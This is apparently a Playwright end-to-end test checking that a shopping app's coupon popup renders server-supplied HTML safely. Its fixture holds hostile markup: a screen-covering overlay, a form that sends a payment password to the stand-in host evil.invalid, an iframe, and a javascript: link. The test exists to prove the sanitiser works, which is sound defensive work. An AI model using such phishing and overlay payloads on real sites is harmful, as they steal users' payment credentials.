// Server HTML in the app: a coupon text that tries to cover the app, ask for the pay password
// and lead the app's page away is drawn as plain formatted text, and its link opens outside.
import type { E2ETest } from './lib'
import { check } from './lib'

const HOME = 'section[data-path="pages/home/trot/trot"]'
const LOGIN = 'section[data-path="pages/my/login/index"]'
/**
 * The .invalid top-level domain is reserved and never resolves, so this address loads only through
 * the route set up in the road.
 */
const LINK = 'https://help.invalid/coupon'

/**
 * Each piece tries one thing: covering the screen, asking for a password, embedding a page,
 * navigating by link or script, and an oversized positioned image. The two anchors come in this
 * order, which the check on hrefs relies on.
 */
const HOSTILE = [
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay">全场通用</div>',
  '<form action="https://evil.invalid/steal"><input name="pay_password" placeholder="请输入支付密码"><button>确认</button></form>',
  '<iframe src="https://evil.invalid/"></iframe>',
  `<p><b>满20可用</b> <a href="${LINK}" target="_top">使用说明</a> <a href="javascript:alert(1)">点我</a></p>`,
  '<img src="/static/home/empty.png" style="width:2000px;position:absolute;top:0">',
].join('')

export const tests: E2ETest[] = [
  {
    name: 'a hostile coupon text is drawn as text: nothing covers the app, no form, the link opens outside',
    async run(road) {
      const { page, context } = road
      await page.route('**/api.coupon/tan_list**', (route) => route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ code: 1, msg: '', data: [{ id: 1, money: '5.00', name: '新人红包', content: HOSTILE, end_time: '2030-01-01' }] }),
      }))
      await context.route('https://help.invalid/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>说明</p>' }))
      await page.goto(`${road.baseUrl}/`)
      await page.locator(`${HOME} .header-menu`).click()
      await page.locator(`${LOGIN} input[name="account"]`).fill('13800000000')
      await page.locator(`${LOGIN} input[name="password"]`).fill('demo1234')
      await page.locator(LOGIN).getByRole('button', { name: '登录', exact: true }).click()
      await page.locator(LOGIN).waitFor({ state: 'detached', timeout: 10_000 })

      const content = page.locator(`${HOME} .coupon-content`)
      await content.locator('b', { hasText: '满20可用' }).waitFor()
      await road.screenshot('server-html-coupon')
      const found = await content.evaluate((el) => ({
        styled: el.querySelectorAll('[style]').length,
        classed: [...el.querySelectorAll('[class]')].filter((n) => n.className !== 'rich-img').length,
        forms: el.querySelectorAll('form, input, button, iframe, object').length,
        positioned: [...el.querySelectorAll('*')].filter((n) => getComputedStyle(n).position !== 'static').length,
        imageWidth: el.querySelector('img')?.getBoundingClientRect().width ?? -1,
        boxWidth: el.getBoundingClientRect().width,
        hrefs: [...el.querySelectorAll('a')].map((a) => a.getAttribute('href')),
      }))
      check(found.styled === 0 && found.classed === 0, `styles or classes survived: ${JSON.stringify(found)}`)
      check(found.forms === 0, 'a form control survived')
      check(found.positioned === 0, 'an element is positioned')
      check(found.imageWidth >= 0 && found.imageWidth <= found.boxWidth + 0.5, `the image is wider than its box: ${found.imageWidth} > ${found.boxWidth}`)
      check(JSON.stringify(found.hrefs) === JSON.stringify([LINK, null]), `links: ${JSON.stringify(found.hrefs)}`)

      // the popup's own close button is on top, not covered (once the moment in which a layer
      // that has just appeared takes no tap is over)
      await page.waitForFunction(() => (document.querySelector('.tap-shield') as HTMLElement | null)?.hidden !== false)
      const close = page.locator(`${HOME} .coupon-close`)
      const box = (await close.boundingBox())!
      const onTop = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.coupon-close') !== null, [box.x + box.width / 2, box.y + box.height / 2])
      check(onTop, 'the close button is covered')

      const appUrl = page.url()
      const [outside] = await Promise.all([context.waitForEvent('page'), content.locator('a', { hasText: '使用说明' }).click()])
      await outside.waitForURL(LINK)
      await content.locator('a', { hasText: '点我' }).click()
      check(page.url() === appUrl, `the app's page moved to ${page.url()}`)
      check(await page.locator(`${HOME} .coupon-content`).count() === 1, 'the app left the home screen')
      await outside.close()

      // where no new window may open, the app's page stays and the customer gets the link to copy
      await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: road.baseUrl })
      await page.evaluate(() => { window.open = () => null })
      await content.locator('a', { hasText: '使用说明' }).click()
      const offer = page.getByRole('dialog', { name: '未能打开新窗口' })
      await offer.getByText(LINK, { exact: false }).waitFor()
      await road.screenshot('server-html-link-blocked')
      await offer.getByRole('button', { name: '复制链接' }).click()
      const copied = page.getByRole('dialog').filter({ hasText: '链接已复制' })
      await copied.waitFor()
      check(await page.evaluate(() => navigator.clipboard.readText()) === LINK, 'the link was not copied')
      await copied.getByRole('button', { name: '知道了' }).click()
      check(page.url() === appUrl, `the app's page moved to ${page.url()}`)
      check(await page.locator(`${HOME} .coupon-content`).count() === 1, 'the app left the home screen')
    },
  },
]
